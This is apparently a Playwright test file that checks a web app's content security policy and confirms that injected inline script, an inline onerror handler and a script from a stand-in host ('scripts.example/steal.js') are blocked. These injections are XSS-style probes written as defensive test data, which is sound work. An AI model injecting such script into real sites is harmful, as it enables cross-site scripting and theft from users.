/*
 * Holds the built app to its content security policy from three sides. The first test compares the
 * served text with `policy`, which is written out here in full, so a changed rule has to be
 * changed here too. The second injects script into the running app and reads the browser's
 * violation event. The third records violations while the app is used normally and expects none.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './fixtures';
import { e2eSettings } from './settings';

// The browser-test build runs against the stand-in, so on top of the release policy it may reach
// loopback hosts over http: and ws:, and load the stand-in's YouTube player script.
const loopback = (scheme: string) =>
  ['localhost', '127.0.0.1', '*.localhost'].map((host) => `${scheme}://${host}:*`).join(' ');
/**
 * Only scheme, host and port go into the policy; with the path kept, the source would match that
 * one address alone.
 */
const youtubeHost = new URL(e2eSettings.VITE_YOUTUBE_IFRAME_API_URL!).origin;
/**
 * Compared as one string, so the order of the rules and the "; " between them count too.
 */
const policy = [
  "default-src 'self'",
  `script-src 'self' 'wasm-unsafe-eval' https://accounts.google.com ${youtubeHost}`,
  `connect-src 'self' https: wss: ${loopback('http')} ${loopback('ws')}`,
  `frame-src https: ${loopback('http')}`,
  "style-src 'self' https://accounts.google.com",
  "worker-src 'self' blob:",
  `img-src 'self' https: data: blob: ${loopback('http')}`,
  `media-src 'self' https: blob: ${loopback('http')}`,
  "object-src 'none'",
  "base-uri 'none'",
  "form-action 'none'",
].join('; ');

test("the built pages carry the content policy, in the page and as the server's header", async ({ page }) => {
  for (const address of ['/', '/main', '/privacy.html']) {
    const response = (await page.goto(address))!;
    // `frame-ancestors` is expected in the header only, since browsers ignore it in a meta
    // element.
    expect(response.headers()['content-security-policy'], address).toBe(`${policy}; frame-ancestors 'none'`);
    const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
    await expect(meta, address).toHaveAttribute('content', policy);
  }
});

interface Outcome {
  ran: boolean;
  /**
   * The browser names the finer directive, such as `script-src-elem`, although the policy only
   * sets `script-src`.
   */
  directive: string;
  blocked: string;
}

/** Injects markup into the running app and reports whether its script ran and what the policy blocked. */
function inject(page: Page, kind: 'inline script' | 'event handler' | 'foreign script'): Promise<Outcome> {
  return page.evaluate(
    (kind) =>
      new Promise<Outcome>((resolve) => {
        const flag = window as unknown as { injectedRan?: boolean };
        // Listens before anything is inserted. This event is the only thing that settles the
        // promise, so without a violation the test ends by timeout.
        document.addEventListener(
          'securitypolicyviolation',
          (event) =>
            // The blocked code, had it run, would have set the flag before this event.
            setTimeout(() =>
              resolve({
                ran: flag.injectedRan === true,
                directive: event.effectiveDirective,
                blocked: event.blockedURI,
              }),
            ),
          { once: true },
        );
        const host = document.createElement('div');
        document.body.append(host);
        // Script elements set through `innerHTML` never run, so this way serves the handler only.
        // The image source holds no picture, which triggers `onerror`, and `img-src` allows
        // `data:`, so only the handler is blocked.
        if (kind === 'event handler') {
          host.innerHTML = '<img src="data:," alt="" onerror="window.injectedRan = true">';
          return;
        }
        const script = document.createElement('script');
        if (kind === 'inline script') script.textContent = 'window.injectedRan = true;';
        else script.src = 'https://scripts.example/steal.js';
        host.append(script);
      }),
    kind,
  );
}

test('script injected into the running app does not run', async ({ page }) => {
  await page.goto('/');
  // Waits out the redirect, which would otherwise cut off the evaluation in the page.
  await expect(page).toHaveURL(/\/main$/);
  expect(await inject(page, 'inline script')).toEqual({
    ran: false,
    directive: 'script-src-elem',
    blocked: 'inline',
  });
  expect(await inject(page, 'event handler')).toEqual({
    ran: false,
    directive: 'script-src-attr',
    blocked: 'inline',
  });
  expect(await inject(page, 'foreign script')).toEqual({
    ran: false,
    directive: 'script-src-elem',
    blocked: 'https://scripts.example/steal.js',
  });
});

test('the app itself breaks no rule of the policy on its main screens', async ({ page }) => {
  // Runs before the page's own scripts, so violations during start-up are recorded too.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { policyViolations: string[] }).policyViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
  await page.goto('/');
  await expect(page).toHaveURL(/\/main$/);
  for (const tab of ['Scores', 'More', 'Live']) {
    await page.getByRole('button', { name: tab, exact: true }).click();
  }
  // Gives the last tab time to load its content before the list is read.
  await expect(
    page.getByRole('region', { name: 'Today', exact: true }).getByRole('listitem').first(),
  ).toBeVisible();
  expect(
    await page.evaluate(() => (window as unknown as { policyViolations: string[] }).policyViolations),
  ).toEqual([]);
});
